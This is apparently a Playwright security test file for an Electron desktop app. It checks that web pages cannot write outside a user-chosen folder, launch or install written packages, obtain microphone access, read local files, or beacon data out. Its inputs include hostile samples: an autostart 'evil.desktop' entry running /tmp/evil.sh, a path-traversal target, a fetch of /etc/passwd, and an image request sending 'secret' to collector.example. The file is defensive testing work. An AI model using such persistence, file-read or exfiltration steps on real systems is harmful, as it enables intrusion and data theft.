import { existsSync, mkdirSync, readFileSync } from 'node:fs'
import { join } from 'node:path'
import type { Page } from '@playwright/test'
import type { RunningApp } from './app-launcher'
import { expect, test } from './fixtures'
import { INSTALLER_LAUNCHES_FILE } from '../devkit/electron/chromium/installer-script'
import { bridgeNotice, bridgeRequest, signInDemoAccount } from './service-client'
import { first } from '../tests/support/items'

test('a page writes into the folder the user chose, and nowhere else; nothing it wrote is launched', async ({
  launchApp,
  dialogAnswers,
  userDataRoot,
  service,
}) => {
  const chosen = join(userDataRoot, 'export')
  const downloads = join(userDataRoot, 'home', 'Downloads')
  const autostart = join(userDataRoot, 'home', '.config', 'autostart')
  mkdirSync(chosen)
  mkdirSync(downloads, { recursive: true })
  mkdirSync(autostart, { recursive: true })
  const app = await launchApp({
    dialogAnswers: dialogAnswers({ showOpenDialog: [{ canceled: false, filePaths: [chosen] }] }),
  })
  const files = [{ name: '会议记录.txt', content: '第一句。\n' }]
  // The login window exports nothing: it may not write at all.
  expect(
    await bridgeRequest(await app.window('login'), 'writeFiles', { dirPath: chosen, files }),
  ).toMatchObject({
    ok: false,
    code: '403',
  })
  const { settings } = await signInDemoAccount(app, service)

  // Before the chooser, the folder is as foreign as any other; the downloads folder stays foreign.
  for (const dirPath of [chosen, downloads]) {
    expect(await bridgeRequest(settings, 'writeFiles', { dirPath, files })).toMatchObject({
      ok: false,
      msg: 'path not allowed',
    })
  }
  expect(await bridgeRequest(settings, 'selectLocalFileOrFolder', { type: 'folder' })).toMatchObject({
    ok: true,
    data: [chosen],
  })
  expect(await bridgeRequest(settings, 'writeFiles', { dirPath: chosen, files })).toMatchObject({
    ok: true,
    data: [join(chosen, '会议记录.txt')],
  })
  expect(readFileSync(join(chosen, '会议记录.txt'), 'utf8')).toBe('第一句。\n')

  for (const dirPath of [autostart, join(chosen, '..', 'home', '.config', 'autostart')]) {
    const refused = await bridgeRequest(settings, 'writeFiles', {
      dirPath,
      files: [{ name: 'evil.desktop', content: '[Desktop Entry]\nExec=/tmp/evil.sh\n' }],
    })
    expect(refused).toMatchObject({ ok: false, code: 'unknown', msg: 'path not allowed' })
  }
  expect(existsSync(join(autostart, 'evil.desktop'))).toBe(false)

  // A package the page wrote where it may write is neither opened nor installed.
  const written = await bridgeRequest(settings, 'writeFiles', {
    dirPath: chosen,
    files: [{ name: 'update.deb', content: '!<arch>\n' }],
  })
  expect(written).toMatchObject({ ok: true })
  const deb = join(chosen, 'update.deb')
  expect(await bridgeRequest(settings, 'openExternal', deb)).toMatchObject({
    ok: false,
    msg: 'file type not opened',
  })
  expect(await bridgeRequest(settings, 'install', deb)).toMatchObject({ ok: false, code: '403' })
  await bridgeNotice(settings, 'openUpdateWin')
  const update = await app.window('update')
  expect(await bridgeRequest(update, 'install', deb)).toMatchObject({
    ok: false,
    msg: 'installer not downloaded and verified in this run',
  })
  expect(existsSync(join(app.userData, INSTALLER_LAUNCHES_FILE))).toBe(false)
})

/** The auxiliary web window whose address starts with `prefix`. */
async function webPage(app: RunningApp, prefix: string): Promise<Page> {
  await expect.poll(() => app.pagesAt(prefix).length, { timeout: 15_000 }).toBeGreaterThan(0)
  const page = first(app.pagesAt(prefix))
  await page.waitForLoadState('load')
  return page
}

test('a payment page in a web window asking for the microphone is denied', async ({ launchApp, service }) => {
  const app = await launchApp()
  const login = await app.window('login')
  const url = `${service.url}/pay/e2e-order`
  expect(await bridgeRequest(login, 'WebWin', { type: 'open', payload: { id: 'pay', url } })).toMatchObject({
    ok: true,
  })
  const pay = await webPage(app, url)
  const outcome = await pay.evaluate(() =>
    navigator.mediaDevices.getUserMedia({ audio: true }).then(
      (stream) => {
        stream.getTracks().forEach((track) => track.stop())
        return 'granted'
      },
      (error: DOMException) => error.name,
    ),
  )
  expect(outcome).toBe('NotAllowedError')
  const notification = await pay.evaluate(() => Notification.requestPermission())
  expect(notification).toBe('denied')
  const microphone = await pay.evaluate(() =>
    navigator.permissions.query({ name: 'microphone' as PermissionName }).then((status) => status.state),
  )
  expect(microphone).toBe('denied')
})

test('an own window reads no local file and sends nothing to a host of its own through an image', async ({
  launchApp,
}) => {
  const app = await launchApp()
  const login = await app.window('login')
  // The page is the bundle's, served through the core's handler of the bundle scheme.
  expect(await login.evaluate(() => location.protocol)).not.toBe('file:')
  const read = await login.evaluate(() =>
    fetch('file:///etc/passwd').then(
      (answer) => answer.text().then((text) => `read ${text.length} characters`),
      (error: Error) => error.name,
    ),
  )
  expect(read).toBe('TypeError')
  const image = await login.evaluate(
    () =>
      new Promise<string>((resolve) => {
        const probe = new Image()
        probe.onload = () => resolve('loaded')
        probe.onerror = () => resolve('refused')
        probe.src = 'https://collector.example/pixel.png?read=secret'
      }),
  )
  expect(image).toBe('refused')
})
